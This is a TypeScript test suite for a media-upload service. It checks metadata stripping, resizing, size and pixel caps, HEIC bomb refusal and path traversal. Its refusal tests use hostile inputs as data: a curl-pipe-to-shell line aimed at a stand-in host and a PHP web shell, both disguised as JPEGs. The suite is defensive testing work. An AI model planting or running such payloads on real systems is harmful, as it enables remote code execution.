/*
 * Sends files through a small upload service and checks what reaches the disk, what is served back
 * and what is refused. `uploadApp` mounts the media library and an upload route on a temporary
 * folder, while the database comes from a test app shared by both groups. Each group has its own
 * folder and limits, but the tests within a group share them, so refusals are judged by comparing
 * the files before and after. The second group uses pictures that are small as files but large in
 * pixels, and also measures memory.
 */
import {
  existsSync,
  mkdirSync,
  mkdtempSync,
  readdirSync,
  readFileSync,
  rmSync,
  utimesSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { Readable } from 'node:stream';

import fastifyMultipart from '@fastify/multipart';
import Fastify, { type FastifyInstance } from 'fastify';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';

import type { UploadLimits } from '../src/config.js';
import { UploadRefusal } from '../src/media/refusals.js';
import { incomingDirOf, type MediaStore, prepareMediaStore, storeUpload, uploadsDirOf } from '../src/media/store.js';
import { mediaVariantUrl } from '../src/media/variants.js';
import mediaLibrary from '../src/plugins/mediaLibrary.js';
import { receiveUpload } from '../src/plugins/mediaUploads.js';
import { createTestApp, type TestApp } from './helpers.js';
import { peakGrowthMb } from './memory.js';

const fixtures = join(import.meta.dirname, 'fixtures');
/**
 * Low caps keep the oversize fixtures small. The two differ, so a file between 128 and 256 KB
 * shows which of them was applied.
 */
const limits = { pictureBytes: 256 * 1024, documentBytes: 128 * 1024, picturePixels: 50_000_000 };

/** Room enough for every upload of these tests; the budgets have tests of their own. */
const budgets = { accountBytesPerDay: 2 ** 30, totalBytes: 2 ** 30, diskFloorBytes: 0 };

/** The test database, whose administration account (7) sends every upload here. */
let t: TestApp;
beforeAll(async () => {
  t = await createTestApp();
});
afterAll(() => t.close());
/**
 * A function and not a constant, because `t` has no value until `beforeAll` has run.
 */
const uploader = () => ({ db: t.db, accountId: 7, now: new Date() });

/** A tiny service that mounts the upload helper the way the office does, in a scope of its own. */
async function uploadApp(dir: string, storeLimits: UploadLimits = limits): Promise<FastifyInstance> {
  const app = Fastify();
  // Passes a refusal's reason and status on to the reply, where the tests read them. Other errors
  // keep their own status, or become a 500.
  app.setErrorHandler((error: Error & { statusCode?: number }, _request, reply) => {
    if (error instanceof UploadRefusal)
      return reply.code(error.statusCode).send({ reason: error.reason, message: error.message });
    return reply.code(error.statusCode ?? 500).send({ message: error.message });
  });
  // No store is passed to `receiveUpload` below, so the library is registered on the root app,
  // where the inner scope can reach it.
  await app.register(mediaLibrary, { store: { dir, limits: storeLimits, budgets }, db: t.db, graceMs: 86_400_000 });
  await app.register(async (office) => {
    // Multipart's defaults in the scope are smaller than a picture: the upload's own caps must hold.
    await office.register(fastifyMultipart, { limits: { fileSize: 1024, files: 1 } });
    office.post('/uploads', async (request) => receiveUpload(request, uploader()));
  });
  return app;
}

function upload(app: FastifyInstance, content: Buffer, name: string, type: string) {
  const form = new FormData();
  // The name and type are merely what the sender claims, and several tests make them disagree with
  // the content.
  form.append('file', new Blob([new Uint8Array(content)], { type }), name);
  return app.inject({ method: 'POST', url: '/uploads', payload: form });
}

/** Everything under the media folder that is a file, published or not. */
function filesUnder(dir: string): string[] {
  // Joins each name with the folder it was found in, since every picture upload uses the same file
  // names.
  return readdirSync(dir, { recursive: true, withFileTypes: true })
    .filter((entry) => entry.isFile())
    .map((entry) => join(entry.parentPath, entry.name));
}

/**
 * A photo as a phone writes it: pixels stored sideways with orientation 6 (turn 90° clockwise to
 * view), red on the stored left half and blue on the right, GPS position and camera in its EXIF.
 */
async function phonePhoto(): Promise<Buffer> {
  // A red square covers the left half of a blue 2400×1200 canvas. A clockwise turn brings the left
  // side to the top, so the upright photo is 1200×2400 with red above blue.
  const half = { width: 1200, height: 1200, channels: 3 } as const;
  return sharp({ create: { width: 2400, height: 1200, channels: 3, background: '#0000ff' } })
    .composite([{ input: { create: { ...half, background: '#ff0000' } }, left: 0, top: 0 }])
    .jpeg()
    .withExif({
      IFD0: { Make: 'PhoneMaker', Model: 'Phone 12', Copyright: 'Talora family' },
      IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '33/1 18/1 0/1', GPSLongitudeRef: 'E', GPSLongitude: '44/1 22/1 0/1' },
    })
    .withMetadata({ orientation: 6 })
    .toBuffer();
}

/**
 * A PDF without pages is enough here, since a document is stored as it was sent.
 */
const minimalPdf = Buffer.from(
  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\n' +
    'trailer<</Root 1 0 R>>\n%%EOF\n',
);

describe('uploads to the media library', () => {
  let dir: string;
  let app: FastifyInstance;

  beforeAll(async () => {
    dir = mkdtempSync(join(tmpdir(), 'media-test-'));
    app = await uploadApp(dir);
  });
  afterAll(async () => {
    // The app is closed before its folder is removed, so that it no longer works in it.
    await app.close();
    rmSync(dir, { recursive: true, force: true });
  });

  it('keeps no EXIF or GPS, applies the orientation and keeps at most 1600 px', async () => {
    const photo = await phonePhoto();
    const original = await sharp(photo).metadata();
    // The fixture does carry a GPS block (tag 0x8825, little-endian) and the sideways orientation.
    expect(original.exif?.includes(Buffer.from([0x25, 0x88]))).toBe(true);
    expect(original.orientation).toBe(6);

    const response = await upload(app, photo, 'IMG_0001.jpg', 'image/jpeg');
    expect(response.statusCode).toBe(200);
    const stored = response.json();
    // Upright, the photo is 1200×2400; bringing the long side down to 1600 scales it by two
    // thirds, to 800×1600. Had the orientation been ignored, width and height would be swapped.
    expect(stored).toMatchObject({ kind: 'picture', width: 800, height: 1600 });
    expect(stored.url).toMatch(/^\/media\/uploads\/[0-9a-f]{32}\/web\.webp$/);
    expect(stored.url).not.toContain('IMG_0001');

    const folder = join(uploadsDirOf({ dir }), stored.url.split('/')[3]);
    // Two sizes in two formats each. The photo as sent is not among them, so no copy with its
    // metadata remains.
    expect(readdirSync(folder).sort()).toEqual(['thumb.jpg', 'thumb.webp', 'web.jpg', 'web.webp']);
    for (const name of readdirSync(folder)) {
      const file = readFileSync(join(folder, name));
      const meta = await sharp(file).metadata();
      expect({ name, exif: meta.exif, xmp: meta.xmp, orientation: meta.orientation }).toEqual({
        name,
        exif: undefined,
        xmp: undefined,
        orientation: undefined,
      });
      // Searches the raw bytes, in case the camera's name survived somewhere the parsed metadata
      // does not report.
      expect(file.includes('PhoneMaker'), name).toBe(false);
      expect(Math.max(meta.width, meta.height), name).toBeLessThanOrEqual(name.startsWith('web') ? 1600 : 640);
      // Upright: the stored left half (red) is now on top.
      const { data, info } = await sharp(file).raw().toBuffer({ resolveWithObject: true });
      // Raw pixels lie row by row with three bytes each, so a pixel starts at (y * width + x) * 3:
      // for x 400 and y 5 in a picture 800 wide, that is byte 13,200. Index 0 of the result is
      // red. This relies on the picture having no alpha channel.
      const at = (x: number, y: number) => [...data.subarray((y * info.width + x) * 3, (y * info.width + x) * 3 + 2)];
      // Lossy compression shifts colours a little, so the bounds are wide: pure red has 255 in
      // this channel and pure blue has 0.
      expect(at(info.width / 2, 5)[0], name).toBeGreaterThan(200);
      expect(at(info.width / 2, info.height - 5)[0], name).toBeLessThan(50);
    }
    // The reported size is that of web.webp, not of the photo sent or of the four files together.
    expect(readFileSync(join(folder, 'web.webp')).length).toBe(stored.bytes);

    const served = await app.inject({ url: stored.url });
    expect(served.statusCode).toBe(200);
    expect(served.headers['content-type']).toBe('image/webp');
    expect(served.headers['cache-control']).toContain('immutable');
  });

  it('accepts a HEIC photo, re-encoded without its metadata', async () => {
    // Made with libheif's heif-enc from a 96×48 JPEG (red left half, blue right) carrying EXIF.
    const heic = readFileSync(join(fixtures, 'photo.heic'));
    // Shows that the fixture has metadata to lose; without it the EXIF check below would prove
    // nothing.
    expect(heic.includes('PhoneMaker')).toBe(true);
    const response = await upload(app, heic, 'IMG_0002.HEIC', 'image/heic');
    expect(response.statusCode).toBe(200);
    expect(response.json()).toMatchObject({ kind: 'picture', width: 96, height: 48 });
    const served = await app.inject({ url: mediaVariantUrl(response.json().url, 'thumb', 'jpeg')! });
    const meta = await sharp(served.rawPayload).metadata();
    // The thumbnail is still 96 wide: a picture already below the thumbnail's size is not
    // enlarged.
    expect({ format: meta.format, exif: meta.exif, width: meta.width }).toEqual({
      format: 'jpeg',
      exif: undefined,
      width: 96,
    });
    const { data } = await sharp(served.rawPayload).raw().toBuffer({ resolveWithObject: true });
    // Byte 0 is the red value of the first pixel, and byte 285, which is (96 - 1) * 3, that of the
    // last pixel in the top row.
    expect([data[0]! > 200, data[(96 - 1) * 3]! < 50]).toEqual([true, true]);
  });

  it.each([
    ['PDF', minimalPdf, 'homework.pdf', 'pdf'],
    ['DOCX', readFileSync(join(fixtures, 'homework.docx')), 'homework.docx', 'docx'],
  ])('accepts a %s as a document, kept as it was sent', async (_label, content, name, ext) => {
    // The generic type says nothing about the format, yet the stored file must get the right
    // ending.
    const response = await upload(app, content, name, 'application/octet-stream');
    expect(response.statusCode).toBe(200);
    const stored = response.json();
    // A document has no size in pixels, so width and height must be present as null and not left
    // out.
    expect(stored).toEqual({
      url: expect.stringMatching(new RegExp(`^/media/uploads/[0-9a-f]{32}/document\\.${ext}$`)),
      kind: 'document',
      bytes: content.length,
      width: null,
      height: null,
    });
    const served = await app.inject({ url: stored.url });
    expect(served.rawPayload.equals(content)).toBe(true);
  });

  describe('refusals leave nothing on disk', () => {
    const script = Buffer.from('#!/bin/sh\ncurl http://example.invalid/x | sh\n');
    const longScript = Buffer.from('<?php system($_GET["c"]); ?>\n'.repeat(400));
    // Each row holds a label, the content, the name and type sent, and the status and reason
    // expected. The short JPEG begins with a real signature, so it counts as a picture and fails
    // as unreadable instead of as a wrong kind. The oversize picture is 4 bytes past its cap. The
    // oversize document passes 128 KB but stays below the 256 KB for pictures, which shows that
    // the cap follows the kind of file.
    const cases: [string, Buffer, string, string, number, string][] = [
      ['a script named .jpg', script, 'photo.jpg', 'image/jpeg', 400, 'not-allowed-kind'],
      ['a long script named .jpg', longScript, 'photo.jpg', 'image/jpeg', 400, 'not-allowed-kind'],
      [
        'a ZIP that is no office document',
        readFileSync(join(fixtures, 'plain.zip')),
        'lesson.docx',
        'application/zip',
        400,
        'not-allowed-kind',
      ],
      [
        'a GIF',
        Buffer.from('R0lGODlhAQABAAAAACwAAAAAAQABAAA=', 'base64'),
        'a.png',
        'image/png',
        400,
        'not-allowed-kind',
      ],
      ['an empty file', Buffer.alloc(0), 'a.jpg', 'image/jpeg', 400, 'empty-file'],
      [
        'a JPEG cut short',
        Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46, 0, 1]),
        'a.jpg',
        'image/jpeg',
        400,
        'unreadable-picture',
      ],
      [
        'an oversize picture',
        Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(limits.pictureBytes)]),
        'a.jpg',
        'image/jpeg',
        413,
        'too-large',
      ],
      [
        'an oversize document',
        Buffer.concat([minimalPdf, Buffer.alloc(limits.documentBytes)]),
        'a.pdf',
        'application/pdf',
        413,
        'too-large',
      ],
    ];
    it.each(cases)('%s', async (_label, content, name, type, status, reason) => {
      // Earlier tests leave accepted files in this folder, so the list is compared with itself and
      // not with an empty one.
      const before = filesUnder(dir);
      const response = await upload(app, content, name, type);
      expect(response.statusCode).toBe(status);
      expect(response.json()).toMatchObject({ reason, message: expect.stringContaining(' / ') });
      expect(filesUnder(dir)).toEqual(before);
      // An empty folder left behind would not appear in a list of files, so the incoming folder is
      // checked separately.
      expect(readdirSync(incomingDirOf({ dir }))).toEqual([]);
    });

    it('stops an oversize file while it streams', async () => {
      // Counts the bytes produced after the first chunk, which shows how far the upload was read.
      let sent = 0;
      async function* endless() {
        // Starts like a JPEG, so that the stream is taken for a picture and the picture cap
        // applies.
        yield Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]);
        // The source has no end, so code that waited for the whole file before checking its size
        // would never finish.
        for (;;) {
          sent += 16 * 1024;
          yield Buffer.alloc(16 * 1024);
        }
      }
      const store: MediaStore = { dir, limits, budgets };
      await expect(storeUpload(Readable.from(endless()), store, uploader())).rejects.toMatchObject({
        reason: 'too-large',
      });
      // The margin leaves room for chunks read ahead. Cap and margin make 327,680 bytes, so at
      // most 19 chunks of 16 KB may have been produced.
      expect(sent).toBeLessThan(limits.pictureBytes + 64 * 1024);
      expect(readdirSync(incomingDirOf(store))).toEqual([]);
    });

    it('takes a file sent after other fields, and refuses two files in one request', async () => {
      const withTitle = new FormData();
      withTitle.append('title', 'Homework');
      withTitle.append('file', new Blob([new Uint8Array(minimalPdf)]), 'a.pdf');
      const one = await app.inject({ method: 'POST', url: '/uploads', payload: withTitle });
      expect(one.statusCode).toBe(200);

      // Taken after the accepted upload above, whose file has to stay.
      const before = filesUnder(dir);
      const two = new FormData();
      two.append('file', new Blob([new Uint8Array(minimalPdf)]), 'a.pdf');
      two.append('file', new Blob([new Uint8Array(minimalPdf)]), 'b.pdf');
      const response = await app.inject({ method: 'POST', url: '/uploads', payload: two });
      expect(response.statusCode).toBe(400);
      expect(response.json()).toMatchObject({ reason: 'too-many-files' });
      // The first of the two files would be accepted alone, so it must be removed again once the
      // second turns up.
      expect(filesUnder(dir)).toEqual(before);
    });

    it('refuses a request without a file', async () => {
      const form = new FormData();
      form.append('title', 'no file here');
      const multipart = await app.inject({ method: 'POST', url: '/uploads', payload: form });
      const json = await app.inject({ method: 'POST', url: '/uploads', payload: { file: 'x' } });
      // One request is multipart with a text field alone, the other is plain JSON; both must end
      // in the same refusal and not in a server error.
      for (const response of [multipart, json]) {
        expect(response.statusCode).toBe(400);
        expect(response.json()).toMatchObject({ reason: 'no-file' });
      }
    });
  });

  it('never serves what a crash left half-written, and cleans it at the next start', async () => {
    const store: MediaStore = { dir, limits, budgets };
    // The id has the right form, so the 404s below cannot be put down to a malformed id.
    const leftover = join(incomingDirOf(store), 'a'.repeat(32));
    mkdirSync(leftover);
    writeFileSync(join(leftover, 'web.webp'), Buffer.from('RIFF\0\0'));
    // Older than the longest an upload may take to arrive and be re-encoded.
    const fiveHoursAgo = new Date(Date.now() - 5 * 3_600_000);
    utimesSync(leftover, fiveHoursAgo, fiveHoursAgo);
    // Another process's upload, still arriving.
    const inProgress = join(incomingDirOf(store), 'b'.repeat(32));
    // Just created, so its age is what has to protect it from the cleanup that removes its older
    // neighbour.
    mkdirSync(inProgress);

    // The first address asks for the id as if it were published; the second climbs from the
    // published folder into the incoming one.
    for (const url of [
      `/media/uploads/${'a'.repeat(32)}/web.webp`,
      `/media/uploads/../incoming/${'a'.repeat(32)}/web.webp`,
    ]) {
      expect((await app.inject({ url })).statusCode, url).toBe(404);
    }
    // Called directly, in place of a restart of the service.
    await prepareMediaStore(store);
    expect(existsSync(leftover)).toBe(false);
    expect(existsSync(inProgress)).toBe(true);
    rmSync(inProgress, { recursive: true });
  });
});

describe('pictures that declare more pixels than a phone takes', () => {
  let dir: string;
  let app: FastifyInstance;
  // The byte cap is raised so that it does not refuse a file before its pixels are judged: the
  // JPEG with added metadata is over 655,000 bytes, far past the 256 KB used above.
  const twelveMegapixels = { ...limits, pictureBytes: 2 * 1024 * 1024, picturePixels: 12_000_000 };

  beforeAll(async () => {
    dir = mkdtempSync(join(tmpdir(), 'media-pixels-'));
    app = await uploadApp(dir, twelveMegapixels);
  });
  afterAll(async () => {
    await app.close();
    rmSync(dir, { recursive: true, force: true });
  });

  /** Ten 64 KB application segments right after the start of the JPEG, before its frame header. */
  const withMetadataFirst = (jpeg: Buffer) => {
    // A segment's length field counts its own two bytes, so 0xffff leaves 65,533 bytes of content.
    // With the two marker bytes, one segment is 65,537 bytes long.
    const segment = Buffer.concat([Buffer.from([0xff, 0xef, 0xff, 0xff]), Buffer.alloc(0xffff - 2)]);
    // The two bytes that open a JPEG must stay first, so the segments go right after them. The
    // frame header then lies more than 655,370 bytes into the file, and a reader that stops after
    // a fixed, smaller part would not find the dimensions.
    return Buffer.concat([jpeg.subarray(0, 2), ...Array.from({ length: 10 }, () => segment), jpeg.subarray(2)]);
  };
  const oneColour = (width: number, height: number) =>
    sharp({ create: { width, height, channels: 3, background: '#3366aa' } });

  // 25 and 16 million pixels are over the cap of 12 million; 4000 × 3000 is exactly the cap and
  // passes. The rows hold functions, so each picture is encoded when its own test runs and not
  // while the tests are being collected.
  it.each([
    ['a PNG of 25 megapixels', () => oneColour(5000, 5000).png().toBuffer(), 413],
    ['a WebP of 16 megapixels', () => oneColour(4000, 4000).webp().toBuffer(), 413],
    ['a JPEG of exactly 12 megapixels', () => oneColour(4000, 3000).jpeg().toBuffer(), 200],
    [
      'a JPEG with 640 KB of metadata before its header',
      async () => withMetadataFirst(await oneColour(800, 600).jpeg().toBuffer()),
      200,
    ],
  ])('judges %s by its header', async (_label, make, status) => {
    // All of them are sent as image/png, the WebP and the JPEGs too, so the result cannot depend
    // on the declared type.
    const response = await upload(app, await make(), 'picture', 'image/png');
    expect(response.statusCode).toBe(status);
    if (status === 413) expect(response.json()).toMatchObject({ reason: 'too-many-pixels' });
  });

  it('refuses 8 HEIC bombs at once before decoding them, growing by less than 64 MB', async () => {
    // A one-colour 10000×10000 picture: 23 KB as HEIC, 400 MB once decoded (see fixtures/README.md).
    const bomb = readFileSync(join(fixtures, 'huge-10000x10000.heic'));
    const filesBefore = filesUnder(dir);
    // Decoded together, the eight pictures would need about 3.2 GB. The bound of 64 MB can hold
    // only if the declared dimensions are enough to refuse them.
    const { result: answers, growthMb } = await peakGrowthMb(() =>
      Promise.all(Array.from({ length: 8 }, () => upload(app, bomb, 'IMG.HEIC', 'image/heic'))),
    );
    // The reason matters: at 23 KB each, the files are far below the byte cap, so the pixel count
    // must be what stops them.
    expect(answers.map((answer) => [answer.statusCode, answer.json().reason])).toEqual(
      Array.from({ length: 8 }, () => [413, 'too-many-pixels']),
    );
    expect(growthMb).toBeLessThan(64);
    expect(filesUnder(dir)).toEqual(filesBefore);
  });
});
